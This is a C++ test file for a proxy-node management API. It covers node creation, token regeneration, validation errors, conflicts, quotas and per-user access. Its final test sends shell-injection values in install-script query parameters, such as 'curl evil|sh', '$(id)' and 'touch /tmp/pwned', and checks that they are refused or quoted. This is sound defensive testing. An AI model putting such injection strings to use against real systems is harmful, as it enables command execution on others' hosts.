@@ -1,0 +1,593 @@
+// The /nodes and /user/nodes routes through a real socket, over the real
+// route table and a migrated scratch database, with a recording stand-in
+// for the agents.
+
+#include <gtest/gtest.h>
+#include <soci/soci.h>
+
+#include <algorithm>
+#include <array>
+#include <cstdio>
+#include <map>
+#include <memory>
+#include <optional>
+#include <string>
+#include <vector>
+
+#include <nlohmann/json.hpp>
+
+#include "internal/application/node/usecases/node_query_use_cases.hpp"
+#include "internal/application/node/usecases/update_node_use_cases.hpp"
+#include "internal/application/subscription/usecases/subscription_lifecycle_use_cases.hpp"
+#include "internal/domain/node/repository.hpp"
+#include "internal/interfaces/http/wire/node.hpp"
+#include "internal/shared/errors/app_error.hpp"
+#include "tests/support/envelope.hpp"
+#include "tests/support/node_fakes.hpp"
+#include "tests/support/subscription_api_fixture.hpp"
+
+namespace tavok::testing {
+namespace {
+
+using nlohmann::json;
+
+class NodesAPITest : public SubscriptionAPITest {
+ protected:
+  void Configure() override { cfg_.Server.BaseURL = "https://api.example.com"; }
+
+  void SetUp() override {
+    SubscriptionAPITest::SetUp();
+    if (HasFatalFailure() || IsSkipped()) return;
+    router_->nodes->ChangeAnnouncer->SetConfigChangeNotifier(agents_);
+    router_->nodes->ChangeAnnouncer->SetAddressChangeNotifier(agents_);
+  }
+
+  static json Shadowsocks(const std::string& name, const std::string& address = "1.2.3.4", int port = 8388) {
+    return json{{"name", name},
+                {"server_address", address},
+                {"agent_port", port},
+                {"protocol", "shadowsocks"},
+                {"encryption_method", "aes-256-gcm"}};
+  }
+
+  // A node created by the administrator; its public id.
+  std::string AdminNode(const json& body) {
+    const auto r = As(admin_, "POST", "/nodes", body.dump());
+    EXPECT_EQ(r.status, 201) << r.body;
+    return Store().GetByID(shared::Context::Background(), Body(r)["data"]["NodeID"])->SID();
+  }
+
+  std::string UserNode(const SignedIn& who, const std::string& name, const std::string& address = "5.6.7.8") {
+    const json body{{"name", name},
+                    {"server_address", address},
+                    {"agent_port", 443},
+                    {"protocol", "trojan"},
+                    {"transport_protocol", "tcp"}};
+    const auto r = As(who, "POST", "/user/nodes", body.dump());
+    EXPECT_EQ(r.status, 201) << r.body;
+    return Body(r)["data"]["NodeSID"];
+  }
+
+  domain::node::NodeRepository& Store() { return *router_->nodes->NodeRepo; }
+  domain::node::NodePtr Load(const std::string& sid) { return Store().GetBySID(shared::Context::Background(), sid); }
+
+  // The user holds a usable subscription to a plan of the type, limited to
+  // `limit` own nodes (none: no limit).
+  void GiveSubscription(const SignedIn& who, const std::string& plan_type, std::optional<int> limit) {
+    const std::string slug = "p" + std::to_string(++plans_);
+    const auto r = CreatePlan(json{{"name", "Plan " + slug},
+                                   {"slug", slug},
+                                   {"plan_type", plan_type},
+                                   {"is_public", true},
+                                   {"pricings", AllCycles()}});
+    ASSERT_EQ(r.status, 201) << r.body;
+    const std::string plan = Body(r)["data"]["id"];
+    if (limit) Exec("UPDATE plans SET node_limit = " + std::to_string(*limit) + " WHERE sid = '" + plan + "'");
+    const auto s = As(who, "POST", "/subscriptions", json{{"plan_id", plan}, {"billing_cycle", "monthly"}}.dump());
+    ASSERT_EQ(s.status, 201) << s.body;
+    const std::string sid = Body(s)["data"]["subscription"]["id"];
+    router_->subscriptions->UseCases.Activate->Execute(shared::Context::Background(), SubscriptionID(sid));
+  }
+
+  std::shared_ptr<RecordingNodeNotifier> agents_ = std::make_shared<RecordingNodeNotifier>();
+  int plans_ = 0;
+};
+
+TEST_F(NodesAPITest, AdminCreationAnswersTheTokenOnceAndStoresItsHash) {
+  const auto r = As(admin_, "POST", "/nodes", Shadowsocks("Tokyo 1").dump());
+  ASSERT_EQ(r.status, 201) << r.body;
+  const json b = Body(r);
+  EXPECT_EQ(b["message"], "Node created successfully");
+  const json& d = b["data"];
+  const std::string token = d["APIToken"];
+  ASSERT_EQ(token.size(), 48u);
+  EXPECT_EQ(token.rfind("node_", 0), 0u);
+  EXPECT_EQ(d["TokenPrefix"], token.substr(0, 8) + "...");
+  EXPECT_TRUE(d["SubscriptionPort"].is_null());
+  EXPECT_EQ(d["Status"], "inactive");
+  EXPECT_EQ(d["ServerAddress"], "1.2.3.4");
+
+  const auto node = Store().GetByID(shared::Context::Background(), d["NodeID"]);
+  EXPECT_NE(node->TokenHash(), token);
+  EXPECT_TRUE(node->VerifyAPIToken(token));
+  EXPECT_EQ(Store().GetByToken(shared::Context::Background(), node->TokenHash())->ID(), node->ID());
+}
+
+TEST_F(NodesAPITest, RegeneratedTokenReplacesTheOldOne) {
+  const std::string sid = AdminNode(Shadowsocks("Osaka"));
+  const std::string old_token = Load(sid)->GetAPIToken();
+
+  const auto r = As(admin_, "POST", "/nodes/" + sid + "/tokens", R"({"expires_at":"2000-01-01T00:00:00Z"})");
+  ASSERT_EQ(r.status, 200) << r.body;
+  const json d = Body(r)["data"];
+  const std::string token = d["token"];
+  EXPECT_EQ(d["token_prefix"], token.substr(0, 8));
+  EXPECT_FALSE(d.contains("expires_at"));
+  const auto node = Load(sid);
+  EXPECT_TRUE(node->VerifyAPIToken(token));
+  EXPECT_FALSE(node->VerifyAPIToken(old_token));
+
+  const auto script = As(admin_, "GET", "/nodes/" + sid + "/install-script");
+  ASSERT_EQ(script.status, 200) << script.body;
+  EXPECT_EQ(Body(script)["data"]["install_command"],
+            "curl -fsSL 'https://raw.githubusercontent.com/tavok-inc/videdu/main/scripts/install.sh' | sudo bash -s -- "
+            "--api-url 'https://api.example.com' --node '" +
+                sid + ":" + token + "'");
+}
+
+TEST_F(NodesAPITest, CreationRefusesBadInputWith400) {
+  const std::string other = AdminNode(Shadowsocks("Target", "9.9.9.9"));
+  struct Case {
+    json patch;
+    std::string type, message;
+  };
+  const std::vector<Case> cases = {
+      {{{"encryption_method", ""}}, "validation_error", "encryption method is required for Shadowsocks protocol"},
+      {{{"encryption_method", "none"}},
+       "validation_error",
+       "encryption method 'none' is not compatible with Shadowsocks protocol"},
+      {{{"server_address", " bad_host! "}}, "validation_error", "invalid server address: bad_host!"},
+      {{{"subscription_port", 0}}, "validation_error", "subscription port cannot be zero"},
+      {{{"route", {{"rules", {{{"outbound", "elsewhere"}}}}}}},
+       "validation_error",
+       "invalid route config: invalid rule at index 0: invalid outbound type: invalid outbound type: elsewhere "
+       "(must be 'direct', 'block', 'proxy', or node SID like 'node_xxx')"},
+      {{{"route", {{"final", "node_zzzzzzzzzzzz"}}}},
+       "validation_error",
+       "invalid node SIDs in route config (not found): [node_zzzzzzzzzzzz]"},
+      {{{"protocol", "trojan"}, {"transport_protocol", "ws"}},
+       "validation_error",
+       "host is required for WebSocket transport"},
+      {{{"protocol", "vless"}, {"vless_security", "reality"}},
+       "validation_error",
+       "reality public key is required for VLESS Reality security"},
+      {{{"protocol", "hysteria2"}, {"hysteria2_obfs", "salamander"}},
+       "validation_error",
+       "obfs password is required for Hysteria2 Salamander obfuscation"},
+  };
+  for (const auto& c : cases) {
+    json body = Shadowsocks("Refused");
+    body.merge_patch(c.patch);
+    const auto r = As(admin_, "POST", "/nodes", body.dump());
+    EXPECT_EQ(r.status, 400) << c.patch;
+    EXPECT_EQ(Body(r)["error"]["type"], c.type) << c.patch;
+    EXPECT_EQ(Body(r)["error"]["message"], c.message) << c.patch;
+  }
+  // Refused by the request's own rules, before any use case runs.
+  for (const json& patch : {json{{"protocol", "socks"}}, json{{"agent_port", 70000}}}) {
+    json body = Shadowsocks("Refused");
+    body.merge_patch(patch);
+    const auto r = As(admin_, "POST", "/nodes", body.dump());
+    EXPECT_EQ(r.status, 400) << patch;
+    EXPECT_EQ(Body(r)["error"]["type"], "error") << patch;
+  }
+  // A route to an existing node is fine.
+  json routed = Shadowsocks("Routed", "8.8.8.8");
+  routed["route"] = {{"rules", {{{"domain_suffix", {"example.com"}}, {"outbound", other}}}}, {"final", "direct"}};
+  const auto ok = As(admin_, "POST", "/nodes", routed.dump());
+  ASSERT_EQ(ok.status, 201) << ok.body;
+  const auto view = As(admin_, "GET", "/nodes/" + Load(other)->SID());
+  EXPECT_FALSE(Body(view)["data"].contains("route"));
+}
+
+TEST_F(NodesAPITest, DuplicateAddressesAreFoundAfterTrimming) {
+  AdminNode(Shadowsocks("First", "1.2.3.4", 8388));
+  const auto dup = As(admin_, "POST", "/nodes", Shadowsocks("Second", "  1.2.3.4 ", 8388).dump());
+  EXPECT_EQ(dup.status, 409);
+  EXPECT_EQ(dup.body, Refusal("conflict", "node with this server address and port already exists", "1.2.3.4:8388"));
+  const auto name = As(admin_, "POST", "/nodes", Shadowsocks("First", "2.2.2.2").dump());
+  EXPECT_EQ(name.body, Refusal("conflict", "node with this name already exists", "First"));
+
+  // Nodes that take their address from their agent may share a port, at
+  // creation and at update alike.
+  const std::string a = AdminNode(Shadowsocks("No address A", "", 9000));
+  const std::string b = AdminNode(Shadowsocks("No address B", "", 9001));
+  const auto moved = As(admin_, "PUT", "/nodes/" + b, R"({"agent_port":9000})");
+  EXPECT_EQ(moved.status, 200) << moved.body;
+  // An update onto a taken address is refused like a creation.
+  const auto taken = As(admin_, "PUT", "/nodes/" + a, R"({"server_address":" 1.2.3.4","agent_port":8388})");
+  EXPECT_EQ(taken.status, 409) << taken.body;
+  EXPECT_EQ(Body(taken)["error"]["message"], "node with this address and port already exists");
+  const auto bad = As(admin_, "PUT", "/nodes/" + a, R"({"route":{"final":"nowhere"}})");
+  EXPECT_EQ(bad.status, 400) << bad.body;
+}
+
+TEST_F(NodesAPITest, UpdateAnnouncesConfigAndAddressChanges) {
+  const std::string sid = AdminNode(Shadowsocks("Berlin"));
+  const std::uint64_t id = Load(sid)->ID();
+
+  auto r = As(admin_, "PUT", "/nodes/" + sid, R"({"name":"Berlin 2","tags":["eu"],"server_address":" 1.2.3.4 "})");
+  ASSERT_EQ(r.status, 200) << r.body;
+  EXPECT_EQ(Body(r)["message"], "Node updated successfully");
+  EXPECT_EQ(Body(r)["data"]["Name"], "Berlin 2");
+  EXPECT_EQ(agents_->ConfigPushes(), std::vector<std::uint64_t>{id});
+  EXPECT_TRUE(agents_->AddressChanges().empty());  // the same address once trimmed
+
+  r = As(admin_, "PUT", "/nodes/" + sid, R"({"agent_port":8443})");
+  ASSERT_EQ(r.status, 200) << r.body;
+  EXPECT_EQ(agents_->AddressChanges(), std::vector<std::uint64_t>{id});
+
+  r = As(admin_, "PATCH", "/nodes/" + sid + "/status", R"({"status":"maintenance"})");
+  EXPECT_EQ(r.body, Refusal("validation_error",
+                            "failed to enter maintenance: cannot enter maintenance mode from status inactive"));
+  r = As(admin_, "PATCH", "/nodes/" + sid + "/status", R"({"status":"active"})");
+  ASSERT_EQ(r.status, 200) << r.body;
+  EXPECT_EQ(Body(r)["message"], "Node status updated successfully");
+  EXPECT_EQ(Body(r)["data"]["Status"], "active");
+  EXPECT_EQ(agents_->ConfigPushes().size(), 3u);
+  EXPECT_EQ(agents_->AddressChanges().size(), 1u);
+
+  r = As(admin_, "PUT", "/nodes/" + sid, "{}");
+  EXPECT_EQ(r.body, Refusal("validation_error", "at least one field must be provided for update"));
+  r = As(admin_, "PUT", "/nodes/" + sid, R"({"sni":"x.example"})");
+  EXPECT_EQ(r.body, Refusal("validation_error", "cannot update Trojan config for non-Trojan protocol node"));
+}
+
+// A second writer stores the node between this update's read and its write.
+class RacingNodes : public domain::node::NodeRepository {
+ public:
+  explicit RacingNodes(std::shared_ptr<domain::node::NodeRepository> inner) : inner_(std::move(inner)) {}
+  domain::node::NodePtr GetBySID(const shared::Context& ctx, std::string_view sid) override {
+    auto mine = inner_->GetBySID(ctx, sid);
+    auto theirs = inner_->GetBySID(ctx, sid);
+    theirs->UpdateSortOrder(99);
+    inner_->Update(ctx, *theirs);
+    return mine;
+  }
+  // Everything else goes straight to the store.
+  void Create(const shared::Context& c, domain::node::Node& n) override { inner_->Create(c, n); }
+  void Update(const shared::Context& c, const domain::node::Node& n) override { inner_->Update(c, n); }
+  void Delete(const shared::Context& c, std::uint64_t id) override { inner_->Delete(c, id); }
+  domain::node::NodePtr GetByID(const shared::Context& c, std::uint64_t id) override { return inner_->GetByID(c, id); }
+  domain::node::NodePtr GetByToken(const shared::Context& c, std::string_view h) override {
+    return inner_->GetByToken(c, h);
+  }
+  std::vector<domain::node::NodePtr> GetByIDs(const shared::Context& c, const std::vector<std::uint64_t>& i) override {
+    return inner_->GetByIDs(c, i);
+  }
+  std::vector<domain::node::NodePtr> GetBySIDs(const shared::Context& c, const std::vector<std::string>& s) override {
+    return inner_->GetBySIDs(c, s);
+  }
+  domain::node::NodePage List(const shared::Context& c, const domain::node::NodeFilter& f) override {
+    return inner_->List(c, f);
+  }
+  domain::node::NodePage ListByUserID(const shared::Context& c, std::uint64_t u,
+                                      const domain::node::NodeFilter& f) override {
+    return inner_->ListByUserID(c, u, f);
+  }
+  std::int64_t CountByUserID(const shared::Context& c, std::uint64_t u) override { return inner_->CountByUserID(c, u); }
+  bool ExistsByName(const shared::Context& c, std::string_view n) override { return inner_->ExistsByName(c, n); }
+  bool ExistsByNameExcluding(const shared::Context& c, std::string_view n, std::uint64_t e) override {
+    return inner_->ExistsByNameExcluding(c, n, e);
+  }
+  bool ExistsByNameForUser(const shared::Context& c, std::string_view n, std::uint64_t u) override {
+    return inner_->ExistsByNameForUser(c, n, u);
+  }
+  bool ExistsByNameForUserExcluding(const shared::Context& c, std::string_view n, std::uint64_t u,
+                                    std::uint64_t e) override {
+    return inner_->ExistsByNameForUserExcluding(c, n, u, e);
+  }
+  bool ExistsByAddress(const shared::Context& c, std::string_view a, int p) override {
+    return inner_->ExistsByAddress(c, a, p);
+  }
+  bool ExistsByAddressExcluding(const shared::Context& c, std::string_view a, int p, std::uint64_t e) override {
+    return inner_->ExistsByAddressExcluding(c, a, p, e);
+  }
+  bool ExistsByAddressForUser(const shared::Context& c, std::string_view a, int p, std::uint64_t u) override {
+    return inner_->ExistsByAddressForUser(c, a, p, u);
+  }
+  bool ExistsByAddressForUserExcluding(const shared::Context& c, std::string_view a, int p, std::uint64_t u,
+                                       std::uint64_t e) override {
+    return inner_->ExistsByAddressForUserExcluding(c, a, p, u, e);
+  }
+  std::vector<std::string> ValidateNodeSIDsExist(const shared::Context& c, const std::vector<std::string>& s) override {
+    return inner_->ValidateNodeSIDsExist(c, s);
+  }
+  std::vector<std::string> ValidateNodeSIDsForUser(const shared::Context& c, const std::vector<std::string>& s,
+                                                   std::uint64_t u) override {
+    return inner_->ValidateNodeSIDsForUser(c, s, u);
+  }
+  void UpdateLastSeenAt(const shared::Context& c, std::uint64_t id, std::string_view a, std::string_view b,
+                        std::string_view v, std::string_view p, std::string_view r) override {
+    inner_->UpdateLastSeenAt(c, id, a, b, v, p, r);
+  }
+  domain::node::NodePublicIPs GetPublicIPs(const shared::Context& c, std::uint64_t id) override {
+    return inner_->GetPublicIPs(c, id);
+  }
+  void UpdatePublicIP(const shared::Context& c, std::uint64_t id, std::string_view a, std::string_view b) override {
+    inner_->UpdatePublicIP(c, id, a, b);
+  }
+  std::vector<domain::node::NodeMetadata> GetAllMetadata(const shared::Context& c) override {
+    return inner_->GetAllMetadata(c);
+  }
+  std::vector<domain::node::NodeMetadata> GetMetadataBySIDs(const shared::Context& c,
+                                                            const std::vector<std::string>& s) override {
+    return inner_->GetMetadataBySIDs(c, s);
+  }
+  std::optional<shared::Instant> GetLastSeenAt(const shared::Context& c, std::uint64_t id) override {
+    return inner_->GetLastSeenAt(c, id);
+  }
+  void IncrementTraffic(const shared::Context& c, std::uint64_t id, std::uint64_t n) override {
+    inner_->IncrementTraffic(c, id, n);
+  }
+
+ private:
+  std::shared_ptr<domain::node::NodeRepository> inner_;
+};
+
+TEST_F(NodesAPITest, UpdateOfAStaleNodeIsAConflictAndAnnouncesNothing) {
+  const std::string sid = AdminNode(Shadowsocks("Paris"));
+  application::node::UpdateNodeUseCase update(std::make_shared<RacingNodes>(router_->nodes->NodeRepo), nullptr, nullptr,
+                                              router_->nodes->ChangeAnnouncer, log_);
+  application::node::UpdateNodeCommand cmd;
+  cmd.SID = sid;
+  cmd.Name = "Paris 2";
+  const auto failure = shared::errors::Capture([&] { update.Execute(shared::Context::Background(), cmd); });
+  ASSERT_TRUE(failure);
+  const auto app = shared::errors::GetAppError(failure);
+  ASSERT_TRUE(app);
+  EXPECT_EQ(app->Code(), 409);
+  EXPECT_EQ(app->Message(), "node was modified by another request, please retry");
+  EXPECT_EQ(Load(sid)->Name(), "Paris");
+  EXPECT_TRUE(agents_->ConfigPushes().empty());
+}
+
+// Resource groups as node management sees them, before their own store is
+// wired in.
+class FakeGroups final : public application::node::NodeGroupDirectory {
+ public:
+  std::map<std::string, application::node::NodeGroupRef> groups;
+  std::optional<application::node::NodeGroupRef> GetBySID(const shared::Context&, const std::string& sid) override {
+    auto it = groups.find(sid);
+    if (it == groups.end()) return std::nullopt;
+    return it->second;
+  }
+  std::vector<application::node::NodeGroupRef> GetByIDs(const shared::Context&,
+                                                        const std::vector<std::uint64_t>& ids) override {
+    std::vector<application::node::NodeGroupRef> out;
+    for (const auto& [_, g] : groups) {
+      if (std::find(ids.begin(), ids.end(), g.ID) != ids.end()) out.push_back(g);
+    }
+    return out;
+  }
+};
+
+TEST_F(NodesAPITest, GroupsMustReachNodesAndNeverTakeUserNodes) {
+  const auto plan_id = [&](const std::string& type) {
+    const std::string slug = "g" + type;
+    const auto r = CreatePlan(json{
+        {"name", "Plan " + slug}, {"slug", slug}, {"plan_type", type}, {"is_public", true}, {"pricings", AllCycles()}});
+    EXPECT_EQ(r.status, 201) << r.body;
+    shared::db::Conn conn = store_->DB()->Acquire(shared::Context::Background());
+    unsigned long long id = 0;
+    const std::string sid = Body(r)["data"]["id"];
+    *conn << "SELECT id FROM plans WHERE sid = :sid", soci::use(sid, "sid"), soci::into(id);
+    return static_cast<std::uint64_t>(id);
+  };
+  auto groups = std::make_shared<FakeGroups>();
+  groups->groups["rg_nodes"] = {11, "rg_nodes", plan_id("node")};
+  groups->groups["rg_forward"] = {12, "rg_forward", plan_id("forward")};
+  application::node::UpdateNodeUseCase update(router_->nodes->NodeRepo, groups,
+                                              router_->subscriptions->SubscriptionPlanRepo, nullptr, log_);
+  const std::string admin_node = AdminNode(Shadowsocks("Grouped"));
+  GiveSubscription(user_, "node", std::nullopt);
+  const std::string user_node = UserNode(user_, "Private");
+
+  const auto outcome = [&](const std::string& sid, const std::string& group) {
+    application::node::UpdateNodeCommand cmd;
+    cmd.SID = sid;
+    cmd.GroupSID = group;
+    const auto failure = shared::errors::Capture([&] { update.Execute(shared::Context::Background(), cmd); });
+    if (!failure) return std::string("ok");
+    const auto app = shared::errors::GetAppError(failure);
+    return app ? std::to_string(app->Code()) + " " + app->Message() : "plain";
+  };
+  EXPECT_EQ(outcome(admin_node, "rg_forward"),
+            "400 forward plan resource groups cannot bind node agents, only node and hybrid plans support this");
+  EXPECT_EQ(outcome(admin_node, "rg_missing"), "404 resource group not found");
+  EXPECT_EQ(outcome(user_node, "rg_nodes"), "400 user-owned nodes cannot be added to resource groups");
+  EXPECT_TRUE(Load(user_node)->GroupIDs().empty());
+  EXPECT_EQ(outcome(admin_node, "rg_nodes"), "ok");
+  EXPECT_EQ(Load(admin_node)->GroupIDs(), std::vector<std::uint64_t>{11});
+
+  application::node::GetNodeUseCase get(
+      router_->nodes->NodeRepo, std::make_shared<application::node::NodeViewEnricher>(groups, nullptr, nullptr, log_));
+  EXPECT_EQ(get.Execute(shared::Context::Background(), {admin_node}).GroupIDs, std::vector<std::string>{"rg_nodes"});
+  EXPECT_EQ(outcome(admin_node, ""), "ok");
+  EXPECT_TRUE(Load(admin_node)->GroupIDs().empty());
+}
+
+TEST_F(NodesAPITest, DeletionAnswers204AndIsRefusedWhileEnabledRulesTargetTheNode) {
+  const std::string sid = AdminNode(Shadowsocks("Rome"));
+  const std::uint64_t id = Load(sid)->ID();
+  const auto rule = [&](const std::string& rule_sid, int port, const std::string& status) {
+    Exec(
+        "INSERT INTO forward_rules (sid, agent_id, name, listen_port, target_node_id, status, created_at, updated_at) "
+        "VALUES ('" +
+        rule_sid + "', 1, 'r', " + std::to_string(port) + ", " + std::to_string(id) + ", '" + status +
+        "', NOW(6), NOW(6))");
+  };
+  rule("fr_aaaaaaaaaaaa", 10001, "enabled");
+  rule("fr_bbbbbbbbbbbb", 10002, "enabled");
+  rule("fr_cccccccccccc", 10003, "disabled");
+  auto r = As(admin_, "DELETE", "/nodes/" + sid);
+  EXPECT_EQ(r.body, Refusal("conflict", "cannot delete node: 2 forward rule(s) use this node as target"));
+
+  Exec("UPDATE forward_rules SET status = 'disabled'");
+  r = As(admin_, "DELETE", "/nodes/" + sid);
+  EXPECT_EQ(r.status, 204);
+  EXPECT_EQ(r.body, "");
+  r = As(admin_, "GET", "/nodes/" + sid);
+  EXPECT_EQ(r.body, Refusal("not_found", "node not found"));
+  r = As(admin_, "DELETE", "/nodes/" + sid);
+  EXPECT_EQ(r.status, 404);
+}
+
+TEST_F(NodesAPITest, AStoreFailureAnswers500NotNotFound) {
+  const std::string sid = AdminNode(Shadowsocks("Lisbon"));
+  Exec("RENAME TABLE nodes TO nodes_away");
+  const auto update = As(admin_, "PUT", "/nodes/" + sid, R"({"name":"Lisbon 2"})");
+  const auto get = As(admin_, "GET", "/nodes/" + sid);
+  const auto owner = As(user_, "GET", "/user/nodes/" + sid);
+  Exec("RENAME TABLE nodes_away TO nodes");
+  EXPECT_EQ(update.status, 500) << update.body;
+  EXPECT_EQ(get.status, 500) << get.body;
+  EXPECT_EQ(owner.status, 500) << owner.body;
+}
+
+TEST_F(NodesAPITest, AdministratorListPagesAndFiltersOwners) {
+  for (int i = 0; i < 3; ++i) AdminNode(Shadowsocks("Admin " + std::to_string(i), "10.0.0." + std::to_string(i)));
+  GiveSubscription(user_, "node", std::nullopt);
+  UserNode(user_, "Mine");
+
+  auto r = As(admin_, "GET", "/nodes?page=0&page_size=500");
+  ASSERT_EQ(r.status, 200) << r.body;
+  json d = Body(r)["data"];
+  EXPECT_EQ(d["total"], 3);
+  EXPECT_EQ(d["page"], 1);
+  EXPECT_EQ(d["page_size"], 20);
+  const json& first = d["items"][0];
+  EXPECT_EQ(first["protocol"], "shadowsocks");
+  EXPECT_FALSE(first.contains("APIToken"));
+  EXPECT_FALSE(first.contains("api_token"));
+  for (const char* q : {"yes", "1", "true"}) {
+    r = As(admin_, "GET", std::string("/nodes?include_user_nodes=") + q);
+    EXPECT_EQ(Body(r)["data"]["total"], std::string(q) == "yes" ? 3 : 4) << q;
+  }
+  r = As(admin_, "GET", "/nodes?page=2&page_size=2");
+  EXPECT_EQ(Body(r)["data"]["items"].size(), 1u);
+  EXPECT_EQ(As(user_, "GET", "/nodes").body, R"({"error":"admin access required"})");
+}
+
+TEST_F(NodesAPITest, UserNodeQuotaCountsOnlySubscriptionsUsableNow) {
+  const json body{{"name", "Mine"}, {"agent_port", 443}, {"protocol", "trojan"}};
+  auto r = As(user_, "POST", "/user/nodes", body.dump());
+  EXPECT_EQ(r.body, Refusal("forbidden", "no active subscription found"));
+
+  // A forward plan grants no nodes.
+  GiveSubscription(user_, "forward", std::nullopt);
+  r = As(user_, "POST", "/user/nodes", body.dump());
+  EXPECT_EQ(r.body, Refusal("forbidden", "your subscription does not allow creating nodes"));
+
+  GiveSubscription(user_, "node", 1);
+  UserNode(user_, "First");
+  r = As(user_, "POST", "/user/nodes", body.dump());
+  EXPECT_EQ(r.body, Refusal("forbidden", "you have reached your node limit"));
+  r = As(user_, "GET", "/user/nodes/usage");
+  EXPECT_EQ(Body(r)["data"], (json{{"node_count", 1}, {"node_limit", 1}}));
+
+  // Still "active" in the table, but its period is over: it grants nothing.
+  Exec("UPDATE subscriptions SET end_date = '2001-01-01 00:00:00'");
+  r = As(user_, "POST", "/user/nodes", body.dump());
+  EXPECT_EQ(r.body, Refusal("forbidden", "no active subscription found"));
+  r = As(user_, "GET", "/user/nodes/usage");
+  EXPECT_EQ(Body(r)["data"], (json{{"node_count", 1}, {"node_limit", 0}}));
+}
+
+TEST_F(NodesAPITest, UsersReachOnlyTheirOwnNodes) {
+  GiveSubscription(user_, "node", std::nullopt);
+  const SignedIn other = NewAccount("other@example.com", "Ot Her");
+  GiveSubscription(other, "node", std::nullopt);
+  const std::string mine = UserNode(user_, "Mine");
+  const std::string admin_node = AdminNode(Shadowsocks("Admin"));
+
+  for (const std::string& path : {"/user/nodes/" + mine, "/user/nodes/" + mine + "/install-script"}) {
+    EXPECT_EQ(As(other, "GET", path).body, Refusal("forbidden", "access denied to this node")) << path;
+  }
+  EXPECT_EQ(As(other, "DELETE", "/user/nodes/" + mine).status, 403);
+  EXPECT_EQ(As(user_, "GET", "/user/nodes/" + admin_node).body, Refusal("forbidden", "access denied to this node"));
+  EXPECT_EQ(As(user_, "GET", "/user/nodes/abc_123").body, Refusal("validation_error", "invalid node ID format"));
+  EXPECT_EQ(As(user_, "GET", "/user/nodes/node_zzzzzzzzzzzz").body, Refusal("not_found", "node not found"));
+  // Administrators pass the check and meet the owner rule of the use case.
+  EXPECT_EQ(As(admin_, "GET", "/user/nodes/" + mine).body, Refusal("forbidden", "access denied to this node"));
+  EXPECT_EQ(As(admin_, "GET", "/user/nodes/abc_123").body,
+            Refusal("validation_error", "invalid node ID format, expected node_xxxxx"));
+
+  // Names are unique over all nodes, as the store holds them: the refusal
+  // names only the caller's own input.
+  const auto r =
+      As(other, "POST", "/user/nodes", json{{"name", "Mine"}, {"agent_port", 443}, {"protocol", "trojan"}}.dump());
+  EXPECT_EQ(r.body, Refusal("conflict", "node with this name already exists", "Mine"));
+
+  const auto view = As(user_, "GET", "/user/nodes/" + mine);
+  ASSERT_EQ(view.status, 200) << view.body;
+  const json v = Body(view)["data"];
+  EXPECT_EQ(v["id"], mine);
+  for (const char* hidden : {"version", "sort_order", "region", "tags", "has_update", "encryption_method"}) {
+    EXPECT_FALSE(v.contains(hidden)) << hidden;
+  }
+  EXPECT_EQ(As(user_, "DELETE", "/user/nodes/" + mine).status, 204);
+}
+
+TEST_F(NodesAPITest, OwnerUpdateChecksAddressesAndAnnouncesLikeTheAdministrators) {
+  GiveSubscription(user_, "node", std::nullopt);
+  const std::string a = UserNode(user_, "Node A", "5.6.7.8");
+  const std::string b = UserNode(user_, "Node B", "6.6.6.6");
+
+  auto r = As(user_, "PUT", "/user/nodes/" + b, R"({"server_address":" 5.6.7.8 "})");
+  EXPECT_EQ(r.status, 409) << r.body;
+  r = As(user_, "PUT", "/user/nodes/" + b, R"({"server_address":"no spaces allowed"})");
+  EXPECT_EQ(r.body, Refusal("validation_error", "invalid server address: no spaces allowed"));
+  r = As(user_, "PUT", "/user/nodes/" + b, R"({"server_address":"7.7.7.7","name":"B2"})");
+  ASSERT_EQ(r.status, 200) << r.body;
+  EXPECT_EQ(Body(r)["data"]["server_address"], "7.7.7.7");
+  const std::uint64_t id = Load(b)->ID();
+  EXPECT_EQ(agents_->AddressChanges(), std::vector<std::uint64_t>{id});
+  EXPECT_EQ(agents_->ConfigPushes(), std::vector<std::uint64_t>{id});
+
+  const auto regen = As(user_, "POST", "/user/nodes/" + a + "/regenerate-token");
+  ASSERT_EQ(regen.status, 200) << regen.body;
+  const std::string token = Body(regen)["data"]["APIToken"];
+  EXPECT_EQ(Body(regen)["data"]["NodeSID"], a);
+  EXPECT_TRUE(Load(a)->VerifyAPIToken(token));
+}
+
+// The install command is pasted into a root shell: hostile query values
+// are refused or reach the shell as one literal word each.
+TEST_F(NodesAPITest, InstallCommandsRefuseOrQuoteHostileValues) {
+  const std::string sid = AdminNode(Shadowsocks("Madrid"));
+  // A raw ";" ends the query pair before it reaches the handler.
+  const auto dropped = As(admin_, "GET", "/nodes/" + sid + "/install-script?api_url=https://x;curl%20evil|sh");
+  EXPECT_EQ(dropped.body.find("evil"), std::string::npos) << dropped.body;
+  for (const char* url :
+       {"https://x%3Bcurl%20evil%7Csh", "https://x%0Arm", "ftp://x", "https://x$(id)", "https://", "https://a%20b"}) {
+    const auto r = As(admin_, "GET", "/nodes/" + sid + "/install-script?api_url=" + url);
+    EXPECT_EQ(r.body,
+              Refusal("validation_error", "API URL must be an http(s) URL without white space or shell metacharacters"))
+        << url;
+  }
+  const auto r = As(admin_, "GET", "/nodes/" + sid + "/install-script?token=x%27%3Btouch%20%2Ftmp%2Fpwned%3B%27");
+  ASSERT_EQ(r.status, 200) << r.body;
+  const json d = Body(r)["data"];
+  EXPECT_EQ(d["token"], "x';touch /tmp/pwned;'");
+  EXPECT_EQ(d["install_command"],
+            "curl -fsSL 'https://raw.githubusercontent.com/tavok-inc/videdu/main/scripts/install.sh' | sudo bash -s -- "
+            "--api-url 'https://api.example.com' --node '" +
+                sid + ":x'\\'';touch /tmp/pwned;'\\'''");
+  EXPECT_EQ(d["uninstall_command"],
+            "curl -fsSL 'https://raw.githubusercontent.com/tavok-inc/videdu/main/scripts/install.sh' | sudo bash -s -- "
+            "uninstall");
+}
+
+}  // namespace
+}  // namespace tavok::testing
